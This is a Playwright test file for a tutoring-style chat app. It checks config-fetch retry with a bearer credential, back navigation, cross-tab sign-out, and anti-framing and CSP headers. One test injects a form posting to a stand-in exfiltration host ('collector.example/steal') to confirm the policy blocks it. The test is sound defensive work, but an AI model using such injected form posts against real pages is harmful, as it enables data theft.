/*
 * Puts the app through a failed configuration fetch, quick back presses, a sign-out in another tab
 * and attempts to frame it or post a form from it. Tests that need an answer script it under a
 * fresh marker before asking, so the reply belongs to that one question. Routes and watchers are
 * set up before the step whose traffic they must catch.
 */
import { expect, test, type Page } from '@playwright/test';
import { mainPageShown, scriptReplies, signOut, signUp, watchPolicyViolations } from './support';

/**
 * `slice(2, 7)` drops the leading `0.` and keeps up to five random characters, so two markers made
 * in the same millisecond still differ almost surely.
 */
function marker(): string {
  return `r${Date.now().toString(36)}${Math.random().toString(36).slice(2, 7)}`;
}

/**
 * Must start on the main page, and returns right after the tap on generate; waiting for the answer
 * is left to the caller.
 */
async function ask(page: Page, task: string): Promise<void> {
  await page.getByTestId('subject-tile').filter({ hasText: 'General' }).click();
  await page.locator('.new-question textarea').fill(task);
  await page.locator('.new-question__generate').click();
}

test('after a failed first configuration fetch and an e-mail sign-in, a task still goes out with its credential', async ({
  page,
}) => {
  let configFetches = 0;
  // The count is read before it is raised: the first fetch sees 0 and is refused, the second sees
  // 1 and goes through.
  await page.route('**/remote-config.json', (route) =>
    configFetches++ === 0 ? route.abort('connectionrefused') : route.continue(),
  );
  const authorizations: string[] = [];
  await page.route('**/v1/chat/completions', (route) => {
    const request = route.request();
    // Counting POSTs alone leaves out a CORS preflight, which carries no credential. A missing
    // header becomes `(none)`, which fails the pattern below.
    if (request.method() === 'POST') authorizations.push(request.headers().authorization ?? '(none)');
    return route.continue();
  });

  // Registration replaces the whole page stack, the first sign-in gate included.
  await signUp(page);
  const id = marker();
  await scriptReplies({ match: id, choices: [`Answer ${id}`] });
  await ask(page, `Question ${id}`);
  await expect(page.locator('.show-response .typewriter-text')).toHaveText(`Answer ${id}`, {
    timeout: 15_000,
  });
  // The build's chat mode decides the credential (the pupil's ID token, or the configured key); it is
  // never missing.
  expect(authorizations).toHaveLength(1);
  expect(authorizations[0]).toMatch(/^Bearer \S+$/);
});

test('the first back press acts as soon as the answer page shows, and no waiting dialog stays behind', async ({
  page,
}) => {
  await signUp(page);
  // The second round starts on the page the first back press led to, so anything left over from
  // the first would get in its way.
  for (let round = 0; round < 2; round += 1) {
    const id = marker();
    await scriptReplies({ match: id, choices: [`Answer ${id}`] });
    await ask(page, `Question ${id}`);
    await expect(page.locator('.show-response')).toBeVisible({ timeout: 15_000 });
    await page.goBack();
    await mainPageShown(page);
    await expect(page.locator('.show-response')).toHaveCount(0);
  }
  // A count of 0 means gone from the DOM, which is stricter than hidden.
  await expect(page.locator('ion-modal.waiting-dialog')).toHaveCount(0);
});

test('signing out in one tab takes the other tab off the question page at once', async ({
  page,
  context,
}) => {
  await signUp(page);
  const other = await context.newPage();
  await other.goto('/');
  await mainPageShown(other);
  // The second main page of this browser is the second launch, which asks for a rating.
  await other.getByRole('button', { name: 'OK', exact: true }).click();
  await expect(other.getByRole('button', { name: 'OK', exact: true })).toBeHidden();
  await other.getByTestId('subject-tile').filter({ hasText: 'General' }).click();
  await expect(other.locator('.new-question textarea')).toBeVisible();

  await signOut(page);
  // Nothing is done in the other tab after the sign-out, so the change has to reach it without a
  // tap or a reload.
  await expect(other.getByTestId('google-login')).toBeVisible();
  await expect(other.locator('.new-question')).toHaveCount(0);
});

test('the app refuses to be put in a frame and posts no form anywhere', async ({ page }) => {
  const violations = watchPolicyViolations(page);
  const response = await page.goto('/');
  expect(response?.headers()['x-frame-options']).toBe('DENY');
  await expect(page.getByTestId('google-login')).toBeVisible();
  // The form is added to the app's own document, so it is the app's policy that decides on the
  // post.
  await page.evaluate(() => {
    const form = document.createElement('form');
    form.method = 'post';
    form.action = 'https://collector.example/steal';
    document.body.append(form);
    form.submit();
  });
  await expect.poll(() => violations.some((text) => text.includes('form-action'))).toBe(true);

  const framing = await page.context().newPage();
  // The frame sits in a blank page outside the app, and that page needs its own watcher to catch
  // the refusal.
  const refusals = watchPolicyViolations(framing);
  const app = new URL('/', page.url()).href;
  await framing.setContent(`<iframe src="${app}"></iframe>`);
  await expect.poll(() => refusals.some((text) => text.includes('frame-ancestors'))).toBe(true);
});
